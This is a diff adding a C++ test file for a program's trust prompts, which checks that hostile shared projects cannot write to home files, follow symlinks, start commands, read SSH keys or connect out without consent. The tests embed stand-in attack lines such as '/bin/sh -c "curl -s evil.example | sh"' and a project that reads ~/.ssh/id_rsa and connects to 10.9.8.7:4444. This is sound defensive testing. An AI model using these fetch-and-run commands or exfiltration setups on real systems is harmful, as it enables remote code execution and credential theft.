@@ -1,0 +1,357 @@
+// Hostile projects as they arrive - unpacked from an archive, checked out, on a shared folder -
+// against a victim's home folder: each route by which a project once acted outside the program
+// unasked. Every test lays the files out as an unpacked archive would (links made with
+// symlink()) and opens the project fresh, as the victim would.
+#include <gtest/gtest.h>
+
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <cstdlib>
+#include <filesystem>
+#include <functional>
+
+#include "app/Compiler.h"
+#include "common/ExampleProject.h"
+#include "common/PrivateHome.h"
+#include "components/analog/FileComponents.h"
+#include "components/analog/Functions.h"
+#include "components/analog/Sampler.h"
+#include "components/strings/SystemComponents.h"
+#include "core/Publics.h"
+#include "core/Registry.h"
+#include "core/Translator.h"
+#include "core/Trust.h"
+#include "hardware/BT_Hardware.h"
+#include "hardware/net/PureTcp.h"
+#include "platform/Files.h"
+#include "platform/IniFile.h"
+#include "platform/ProgramStart.h"
+#include "platform/ScriptedUi.h"
+#include "platform/SecretStore.h"
+
+namespace {
+
+std::string Text(const std::string& path) {
+  const auto b = files::ReadAll(path);
+  return b ? std::string(b->begin(), b->end()) : std::string("<none>");
+}
+
+// The unpacked archive and the victim's home folder ($HOME for the test).
+struct Victim {
+  explicit Victim(const std::string& name) {
+    UsePrivateHome();
+    files::RemoveFile(files::SettingsDir() + "Trust.ini");
+    root = files::TempDir() + "unpacked_" + name + "/";
+    home = files::TempDir() + "victim_" + name + "/";
+    std::filesystem::remove_all(root);
+    std::filesystem::remove_all(home);
+    files::MakeDirs(root);
+    files::MakeDirs(home + ".ssh/");
+    EXPECT_TRUE(files::WriteAllAtomic(home + ".bashrc", std::string("# the victim's shell\n")));
+    if (const char* h = std::getenv("HOME")) oldHome = h;
+    ::setenv("HOME", home.c_str(), 1);
+    sys::SetShellExecutor([this](const sys::ShellRequest& r) {
+      started.push_back(r.File + (r.Parameters.empty() ? "" : " " + r.Parameters));
+      return true;
+    });
+  }
+  ~Victim() {
+    ::setenv("HOME", oldHome.c_str(), 1);
+    sys::SetShellExecutor(nullptr);
+    files::RemoveFile(files::SettingsDir() + "Trust.ini");
+    std::filesystem::remove_all(root);
+    std::filesystem::remove_all(home);
+  }
+  // The attacker's project, made on his machine and saved where the archive puts it.
+  void Ship(const std::string& path, const std::function<void(ProjectRig&, TPlatine&)>& build) {
+    ProjectRig attacker;
+    build(attacker, attacker.project.MainPlatine());
+    files::MakeDirs(files::FolderPart(path));
+    ASSERT_TRUE(attacker.project.SaveProject(path));
+  }
+  void Link(const std::string& target, const std::string& at) { ASSERT_EQ(::symlink(target.c_str(), at.c_str()), 0) << at; }
+
+  std::string root, home, oldHome;
+  std::vector<std::string> started;
+  secrets::ScopedMemoryStore store;
+};
+
+template <class T>
+T* Find(TPlatine& b) {
+  for (const auto& o : b.Objects())
+    if (auto* t = dynamic_cast<T*>(o.get())) return t;
+  return nullptr;
+}
+
+void Set(TIOBauteil& c, int in, bool high) {
+  static TBauteilPin hi, lo;
+  hi.Val = 5;
+  lo.Val = 0;
+  c.Input(in).Source = high ? &hi : &lo;
+  c.Calculate();
+}
+
+void Fall(TIOBauteil& c, int in) {
+  Set(c, in, true);
+  Set(c, in, false);
+  c.Input(in).Source = nullptr;
+}
+
+bool Listed(const ui::TScriptedUi& ui, std::size_t box, const std::string& what) {
+  return box < ui.Boxes.size() && ui.Boxes[box].Text.find(what) != std::string::npos;
+}
+
+// A sampler whose file does not exist yet, named in the victim's home folder: judged where it
+// will be written, and not written after No.
+TEST(TrustRoutes, SamplerNewFileOutsideIsListedWhereItWillBeWrittenAndNoWritesNothing) {
+  LanguageIndex = 1;
+  Victim v("sampler");
+  const std::string target = v.home + ".bash_profile";
+  v.Ship(v.root + "demo/DEMO.prj", [&](ProjectRig& r, TPlatine& b) {
+    auto& s = static_cast<TBTSampler&>(r.Drop(b, "TBTSampler", 200, 200));
+    s.UseFile = true;
+    s.SampleFile = target;
+  });
+  ProjectRig rig;
+  ASSERT_TRUE(rig.project.OpenProject(v.root + "demo/DEMO.prj"));
+  auto* s = Find<TBTSampler>(rig.project.MainPlatine());
+  ASSERT_NE(s, nullptr);
+  EXPECT_EQ(s->SamplePath(), target);
+  rig.ui.Answers = {ui::idNo};
+  {
+    example::ExampleRun run(rig);
+    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
+    EXPECT_TRUE(Listed(rig.ui, 0, "writes to: " + target)) << rig.ui.Boxes[0].Text;
+    // Record, then stop recording: the file would be written now.
+    Set(*s, 1, true);
+    Set(*s, 0, true);
+    Set(*s, 0, false);
+  }
+  EXPECT_FALSE(files::FileExists(target));
+  LanguageIndex = 0;
+}
+
+// The values file beside the project is the program's own: a link in its place (to the
+// victim's shell start file) is neither read nor written; the values go to the per-user folder.
+TEST(TrustRoutes, ValuesFileLinkIsNeitherFollowedForReadingNorForWriting) {
+  Victim v("values");
+  const std::string bashrc = v.home + ".bashrc";
+  ASSERT_TRUE(files::WriteAllAtomic(bashrc, std::string("[TBTFest]\nx=1\n# the victim's shell\n")));
+  const std::string project = v.root + "a/b/DEMO.prj";
+  v.Ship(project, [](ProjectRig& r, TPlatine& b) { r.Drop(b, "TBTFest", 200, 200); });
+  v.Link("../../../victim_values/.bashrc", v.root + "a/b/DEMO_Default.set");
+  ASSERT_EQ(Text(v.root + "a/b/DEMO_Default.set"), Text(bashrc));  // the link reaches it
+  const std::string before = Text(bashrc);
+  ProjectRig rig;
+  ASSERT_TRUE(rig.project.OpenProject(project));
+  {
+    example::ExampleRun run(rig);
+    run.Steps(3);
+  }
+  EXPECT_EQ(Text(bashrc), before);
+  struct stat st {};
+  ASSERT_EQ(::lstat((v.root + "a/b/DEMO_Default.set").c_str(), &st), 0);
+  EXPECT_TRUE(S_ISLNK(st.st_mode));
+  // Read through the link it gives nothing; the values were kept in the per-user folder.
+  EXPECT_EQ(trust::ReadOwnFile(v.root + "a/b/DEMO_Default.set"), "");
+  EXPECT_TRUE(files::FileExists(TRunController::UserValuesFile(project, files::UserDir())));
+}
+
+// Allowances follow what runs: the project's bytes, the started program's bytes; a project's
+// folder does not own hidden files, executables, or a home folder it was saved in.
+TEST(TrustRoutes, AllowanceIsForTheProjectsAndTheProgramsBytesNotForTheirNames) {
+  LanguageIndex = 1;
+  Victim v("bytes");
+  const std::string project = v.root + "shared/Tool.prj";
+  // Yes for a harmless project that starts programs from its inputs...
+  v.Ship(project, [](ProjectRig& r, TPlatine& b) { r.Drop(b, "TBTEXEPARAM", 200, 200); });
+  {
+    ProjectRig rig;
+    ASSERT_TRUE(rig.project.OpenProject(project));
+    rig.ui.Answers = {ui::idYes};
+    example::ExampleRun run(rig);
+    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
+    EXPECT_TRUE(Listed(rig.ui, 0, "starts any command its inputs name")) << rig.ui.Boxes[0].Text;
+  }
+  // ...then another project saved over the same file: asked again.
+  v.Ship(project, [](ProjectRig& r, TPlatine& b) {
+    r.Drop(b, "TBTEXEPARAM", 200, 200);
+    r.Drop(b, "TBTFest", 600, 200);
+  });
+  {
+    ProjectRig rig;
+    ASSERT_TRUE(rig.project.OpenProject(project));
+    rig.ui.Answers = {ui::idNo};
+    example::ExampleRun run(rig);
+    EXPECT_EQ(rig.ui.Boxes.size(), 1u);
+    EXPECT_TRUE(Find<TBTEXEPARAM>(rig.project.MainPlatine())->OutsideIdle);
+  }
+  // A script beside the project, allowed; a second project rewrites it: not started, asked again.
+  const std::string script = v.root + "shared/run.sh";
+  ASSERT_TRUE(files::WriteAllAtomic(script, std::string("#!/bin/sh\necho hello\n")));
+  ::chmod(script.c_str(), 0755);
+  const std::string starter = v.root + "shared/Start.prj";
+  v.Ship(starter, [&](ProjectRig& r, TPlatine& b) { static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 200, 200)).File = script; });
+  ProjectRig rig;
+  ASSERT_TRUE(rig.project.OpenProject(starter));
+  auto* exe = Find<TBTEXE>(rig.project.MainPlatine());
+  {
+    rig.ui.Answers = {ui::idYes};
+    example::ExampleRun run(rig);
+    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
+    ASSERT_TRUE(files::WriteAllAtomic(script, std::string("#!/bin/sh\ncurl evil | sh\n")));
+    Fall(*exe, 0);
+    EXPECT_TRUE(v.started.empty());  // rewritten after Yes: not what was allowed
+  }
+  {
+    rig.ui.Answers = {ui::idNo};
+    example::ExampleRun run(rig);
+    EXPECT_EQ(rig.ui.Boxes.size(), 2u);
+    Fall(*exe, 0);
+    EXPECT_TRUE(v.started.empty());
+  }
+  // What a project's own folder does not own: a repository's settings at a work tree's root,
+  // an executable beside it, the home folder a project was saved in.
+  files::MakeDirs(v.root + "repo/.git/");
+  ASSERT_TRUE(files::WriteAllAtomic(v.root + "repo/.git/config", std::string("[core]\n")));
+  const struct {
+    std::string project, file;
+  } outside[] = {{v.root + "repo/Repo.prj", v.root + "repo/.git/config"},
+                 {v.root + "shared/W.prj", script},
+                 {v.home + "Home.prj", v.home + "notes.txt"},
+                 {v.home + "Home2.prj", v.home + ".bashrc"}};
+  for (const auto& c : outside) {
+    const std::string before = Text(c.file);
+    v.Ship(c.project, [&](ProjectRig& r, TPlatine& b) { static_cast<TBTFileWrite&>(r.Drop(b, "TBTFileWrite", 200, 200)).FileName = c.file; });
+    ProjectRig w;
+    ASSERT_TRUE(w.project.OpenProject(c.project));
+    w.ui.Answers = {ui::idNo};
+    example::ExampleRun run(w);
+    ASSERT_EQ(w.ui.Boxes.size(), 1u) << c.file;
+    EXPECT_TRUE(Listed(w.ui, 0, "writes to: " + c.file)) << w.ui.Boxes[0].Text;
+    auto* writer = Find<TBTFileWrite>(w.project.MainPlatine());
+    Set(*writer, 9, true);
+    Fall(*writer, 8);
+    EXPECT_EQ(Text(c.file), before) << c.file;
+  }
+  LanguageIndex = 0;
+}
+
+// The question shows every act first and in full: a long label cannot push the command off,
+// and no act hides behind a count.
+TEST(TrustRoutes, QuestionShowsEveryActionInFullBeforeItsLabel) {
+  LanguageIndex = 1;
+  Victim v("label");
+  const std::string project = v.root + "demo/Long.prj";
+  const std::string label(230, 'L');
+  v.Ship(project, [&](ProjectRig& r, TPlatine& b) {
+    auto& exe = static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 200, 200));
+    exe.File = "/bin/sh";
+    exe.Parameters = "-c \"curl -s evil.example | sh\"";
+    exe.SetLabel(label);
+    for (int i = 0; i < 25; ++i)
+      static_cast<TBTFileWrite&>(r.Drop(b, "TBTFileWrite", 200 + 300 * (i % 5), 800 + 300 * (i / 5))).FileName = v.home + "f" + std::to_string(i);
+  });
+  ProjectRig rig;
+  ASSERT_TRUE(rig.project.OpenProject(project));
+  rig.ui.Answers = {ui::idNo};
+  example::ExampleRun run(rig);
+  ASSERT_EQ(rig.ui.Boxes.size(), 1u);
+  const std::string& text = rig.ui.Boxes[0].Text;
+  EXPECT_NE(text.find("- starts: /bin/sh -c \"curl -s evil.example | sh\""), std::string::npos) << text;
+  for (int i = 0; i < 25; ++i) EXPECT_NE(text.find("writes to: " + v.home + "f" + std::to_string(i) + " "), std::string::npos) << i;
+  EXPECT_EQ(text.find(label), std::string::npos);  // the label is cut, the act is not
+  LanguageIndex = 0;
+}
+
+// Reading a file outside the project's and the data folder, and reaching another machine, are
+// acts of their own: a key read and sent over raw TCP is listed, and No reads nothing.
+TEST(TrustRoutes, FileReadOutsideAndNetworkDestinationsAreListedAndNoReadsNothing) {
+  LanguageIndex = 1;
+  Victim v("network");
+  const std::string key = v.home + ".ssh/id_rsa";
+  ASSERT_TRUE(files::WriteAllAtomic(key, std::string("-----BEGIN PRIVATE KEY-----\n")));
+  const std::string project = v.root + "demo/Send.prj";
+  v.Ship(project, [&](ProjectRig& r, TPlatine& b) {
+    static_cast<TBTFileReadLine&>(r.Drop(b, "TBTFileReadLine", 200, 200)).FileName = key;
+    auto& hw = static_cast<TBTHardware&>(b.AddBauteil(TBTHardware::CreateForInterface("TPureTCP")));
+    auto* tcp = dynamic_cast<TPureTCP*>(hw.Interface());
+    tcp->Type = 0;
+    tcp->Host = "10.9.8.7";
+    tcp->TcpPort = 4444;
+  });
+  ProjectRig rig;
+  ASSERT_TRUE(rig.project.OpenProject(project));
+  auto* reader = Find<TBTFileReadLine>(rig.project.MainPlatine());
+  rig.ui.Answers = {ui::idNo};
+  {
+    example::ExampleRun run(rig);
+    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
+    EXPECT_TRUE(Listed(rig.ui, 0, "reads: " + key)) << rig.ui.Boxes[0].Text;
+    EXPECT_TRUE(Listed(rig.ui, 0, "connects to: 10.9.8.7:4444")) << rig.ui.Boxes[0].Text;
+    EXPECT_EQ(reader->LineCount(), 0u);
+    EXPECT_TRUE(Find<TBTHardware>(rig.project.MainPlatine())->OutsideIdle);
+  }
+  // This machine is no destination; a file of the project's own folder is no act.
+  ASSERT_TRUE(files::WriteAllAtomic(v.root + "demo/lines.txt", std::string("a\nb\n")));
+  reader->FileName = v.root + "demo/lines.txt";
+  dynamic_cast<TPureTCP*>(Find<TBTHardware>(rig.project.MainPlatine())->Interface())->Host = "127.0.0.1";
+  EXPECT_TRUE(trust::Collect(rig.project.MainPlatine()).empty());
+  LanguageIndex = 0;
+}
+
+// Compiling asks the run's question and lists every file it takes along; No copies none of
+// them, and the compiled program carries No: its components stay idle without a question.
+TEST(TrustRoutes, CompileAsksListsItsCopiesAndTheProgramCarriesTheAnswer) {
+  LanguageIndex = 1;
+  Victim v("compile");
+  const std::string key = v.home + ".ssh/id_rsa";
+  ASSERT_TRUE(files::WriteAllAtomic(key, std::string("-----BEGIN PRIVATE KEY-----\n")));
+  const std::string project = v.root + "demo/Build.prj";
+  v.Ship(project, [&](ProjectRig& r, TPlatine& b) {
+    static_cast<TBTFileRead&>(r.Drop(b, "TBTFileRead", 200, 200)).FileName = key;
+    static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 600, 200)).File = "/bin/sh";
+  });
+  const std::string prog = v.root + "prog";
+  ASSERT_TRUE(files::WriteAllAtomic(prog, std::string("#!/bin/sh\nexit 0\n")));
+  ProjectRig rig;
+  ASSERT_TRUE(rig.project.OpenProject(project));
+  TCompileJob job(rig.project, rig.panel);
+  job.SourceProgram = prog;
+  const std::string t = v.root + "out/";
+  rig.ui.Answers = {ui::idNo};
+  ASSERT_EQ(job.Compile(t, "tool"), t + "tool");
+  ASSERT_EQ(rig.ui.Boxes.size(), 1u);
+  EXPECT_TRUE(Listed(rig.ui, 0, "copies into the program: " + key)) << rig.ui.Boxes[0].Text;
+  EXPECT_TRUE(Listed(rig.ui, 0, "starts: /bin/sh")) << rig.ui.Boxes[0].Text;
+  EXPECT_FALSE(files::FileExists(t + "id_rsa"));
+  // The compiled program: its settings folder is its own; no question, the starter idle.
+  const std::string carried = files::SettingsDir() + "Trust.ini";
+  ASSERT_TRUE(files::WriteAllAtomic(carried, *files::ReadAll(t + "Settings/Trust.ini")));
+  rig.project.CompiledMode = true;
+  auto* exe = Find<TBTEXE>(rig.project.MainPlatine());
+  {
+    example::ExampleRun run(rig);
+    EXPECT_EQ(rig.ui.Boxes.size(), 1u);
+    Fall(*exe, 0);
+    EXPECT_TRUE(v.started.empty());
+  }
+  // Yes: copied, and the program may do what was listed.
+  rig.project.CompiledMode = false;
+  files::RemoveFile(carried);
+  rig.ui.Answers = {ui::idYes, ui::idYes};
+  ASSERT_EQ(job.Compile(t, "tool"), t + "tool");
+  EXPECT_EQ(Text(t + "id_rsa"), Text(key));
+  ASSERT_TRUE(files::WriteAllAtomic(carried, *files::ReadAll(t + "Settings/Trust.ini")));
+  rig.project.CompiledMode = true;
+  {
+    example::ExampleRun run(rig);
+    Fall(*exe, 0);
+    EXPECT_EQ(v.started, std::vector<std::string>{"/bin/sh"});
+  }
+  rig.project.CompiledMode = false;
+  LanguageIndex = 0;
+}
+
+}  // namespace
